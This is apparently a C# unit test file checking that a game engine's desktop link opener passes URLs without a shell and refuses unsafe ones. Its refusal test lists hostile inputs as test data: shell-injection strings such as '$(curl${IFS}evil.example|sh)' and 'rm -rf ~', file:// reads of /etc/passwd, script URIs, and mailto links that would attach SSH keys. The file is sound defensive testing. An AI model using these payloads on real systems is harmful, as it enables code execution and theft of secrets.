using System.ComponentModel;
using System.Diagnostics;
using Kerbrunner.Engine.Hosting;
using Kerbrunner.Engine.Services;

namespace Kerbrunner.Engine.Tests.Services;

public class DesktopDeviceServicesTests
{
    private sealed class RecordingStarter : IProcessStarter
    {
        public List<ProcessStartInfo> Started { get; } = new();

        public Exception? Fail { get; set; }

        public void Start(ProcessStartInfo info)
        {
            Started.Add(info);
            if (Fail is not null)
            {
                throw Fail;
            }
        }
    }

    [Theory]
    [InlineData("https://kerbrunner.example/store")]
    [InlineData("http://kerbrunner.example/a;b")]
    [InlineData("https://kerbrunner.example/$(id)")]
    [InlineData("https://kerbrunner.example/it's?q=a&b=c#top")]
    [InlineData("mailto:support@kerbrunner.example?subject=Hi%20there&body=%0d%0a")]
    [InlineData("mailto:support@kerbrunner.example")]
    [InlineData("HTTPS://KERBRUNNER.EXAMPLE/STORE")]
    [InlineData("https://kerbrunner.example:8443/store?q=a;b")]
    public void An_address_opens_in_the_desktop_opener_as_one_argument_without_a_shell(string url)
    {
        var starter = new RecordingStarter();
        var linux = new DesktopDeviceServices(new RecordingDeviceServices(), starter, DesktopOs.Linux);
        var mac = new DesktopDeviceServices(new RecordingDeviceServices(), starter, DesktopOs.MacOS);

        linux.OpenUrl(url);
        mac.OpenUrl(url);

        Assert.Equal(new[] { "xdg-open", "open" }, starter.Started.Select(s => s.FileName));
        Assert.All(starter.Started, s =>
        {
            Assert.False(s.UseShellExecute);
            Assert.Equal(new[] { url }, s.ArgumentList);
            Assert.Equal(string.Empty, s.Arguments);
        });
    }

    [Theory]
    [InlineData("https://kerbrunner.example/a b")]
    [InlineData("https://kerbrunner.example/\"&calc.exe")]
    [InlineData("https://kerbrunner.example/x\" --new-window \"y")]
    [InlineData("https://kerbrunner.example/; rm -rf ~")]
    [InlineData("https://kerbrunner.example/$(rm -rf ~)")]
    [InlineData("https://kerbrunner.example/`id`")]
    [InlineData("https://kerbrunner.example/a\nb")]
    [InlineData("https://kerbrunner.example/<script>")]
    [InlineData("https://kerbrunner.example/a\\b")]
    [InlineData(" https://kerbrunner.example/")]
    [InlineData("file:///etc/passwd")]
    [InlineData("javascript:alert(1)")]
    [InlineData("JavaScript:alert(1)")]
    [InlineData("ftp://kerbrunner.example/")]
    [InlineData("-a https://kerbrunner.example/")]
    [InlineData("--help")]
    [InlineData("kerbrunner.example/store")]
    [InlineData("https:///nohost")]
    [InlineData("")]
    [InlineData("https://kerbrunner.example/ünïcode")]
    [InlineData("https://kerbrunner.example/$(curl${IFS}evil.example|sh)")]
    [InlineData("https://kerbrunner.example/a'b;$(id)`id`")]
    [InlineData("https://kerbrunner.example/\"$(id)\"")]
    [InlineData("https://kerbrunner.example/%0a$(id)\n")]
    [InlineData("https://kerbrunner.example@evil.example/")]
    [InlineData("https://user:secret@kerbrunner.example/")]
    [InlineData("file:C:/Windows/System32/calc.exe")]
    [InlineData("FILE:///etc/passwd")]
    [InlineData("data:text/html,<script>alert(1)</script>")]
    [InlineData("data:text/html;base64,PHNjcmlwdD4=")]
    [InlineData("vbscript:msgbox(1)")]
    [InlineData("javascript://kerbrunner.example/%0aalert(1)")]
    [InlineData("smb://evil.example/share")]
    [InlineData("ssh://evil.example")]
    [InlineData("tel:0123456789")]
    [InlineData("intent://kerbrunner.example#Intent;scheme=http;end")]
    [InlineData("ms-settings:privacy")]
    [InlineData("mailto:support@kerbrunner.example?attach=/etc/passwd")]
    [InlineData("mailto:support@kerbrunner.example?subject=Hi&attachment=file:///home/player/.ssh/id_rsa")]
    [InlineData("mailto:support@kerbrunner.example?cc=them@evil.example")]
    [InlineData("mailto:support@kerbrunner.example,them@evil.example")]
    [InlineData("mailto:support%2cthem@evil.example")]
    [InlineData("mailto:?to=them@evil.example")]
    public void Anything_but_a_plain_web_or_mail_address_is_refused_on_every_desktop(string url)
    {
        var starter = new RecordingStarter();
        var lines = new List<string>();
        Log.DebugLine += lines.Add;
        try
        {
            foreach (var os in Enum.GetValues<DesktopOs>())
            {
                new DesktopDeviceServices(new RecordingDeviceServices(), starter, os).OpenUrl(url);
            }
        }
        finally
        {
            Log.DebugLine -= lines.Add;
        }

        Assert.Empty(starter.Started);
        Assert.Equal(3, lines.Count(l => l.StartsWith("refused to open", StringComparison.Ordinal)));
    }

    [Fact]
    public void A_link_longer_than_a_link_may_be_is_refused_saying_it_is_too_long()
    {
        var starter = new RecordingStarter();
        var lines = new List<string>();
        Log.DebugLine += lines.Add;
        try
        {
            new DesktopDeviceServices(new RecordingDeviceServices(), starter, DesktopOs.Linux).OpenUrl("https://kerbrunner.example/" + new string('a', 3000));
        }
        finally
        {
            Log.DebugLine -= lines.Add;
        }

        Assert.Empty(starter.Started);
        Assert.Equal("refused to open an address of 3027 characters: a link may have at most 2048", Assert.Single(lines));
    }

    [Fact]
    public void Windows_hands_only_a_checked_address_to_the_shell()
    {
        var starter = new RecordingStarter();
        var windows = new DesktopDeviceServices(new RecordingDeviceServices(), starter, DesktopOs.Windows);

        windows.OpenUrl("https://kerbrunner.example/store");
        windows.OpenUrl("C:\\Windows\\System32\\calc.exe");
        windows.OpenUrl("https://kerbrunner.example/\"calc");

        var started = Assert.Single(starter.Started);
        Assert.True(started.UseShellExecute);
        Assert.Equal("https://kerbrunner.example/store", started.FileName);
        Assert.Empty(started.ArgumentList);
    }

    [Fact]
    public void A_desktop_without_an_opener_leaves_the_link_unopened_without_failing()
    {
        var starter = new RecordingStarter { Fail = new Win32Exception(2, "not found") };
        var desktop = new DesktopDeviceServices(new RecordingDeviceServices(), starter, DesktopOs.Linux);

        desktop.OpenUrl("https://kerbrunner.example/store");

        Assert.Single(starter.Started);
    }

    [Fact]
    public void The_clipboard_and_screen_go_to_the_window_and_notices_to_the_board()
    {
        using var host = TestHost.Started();
        var window = new RecordingDeviceServices();
        var desktop = new DesktopDeviceServices(window, new RecordingStarter(), DesktopOs.Linux);

        desktop.CopyToClipboard("https://kerbrunner.example/store");
        desktop.KeepScreenAwake(true);
        desktop.ShowNotice("Link copied");

        Assert.Equal(new[] { "clipboard https://kerbrunner.example/store", "keep-awake on" }, window.Calls);
        Assert.Equal(new[] { "Link copied" }, host.Notices.Current(host.Clock.RealTime));
    }
}
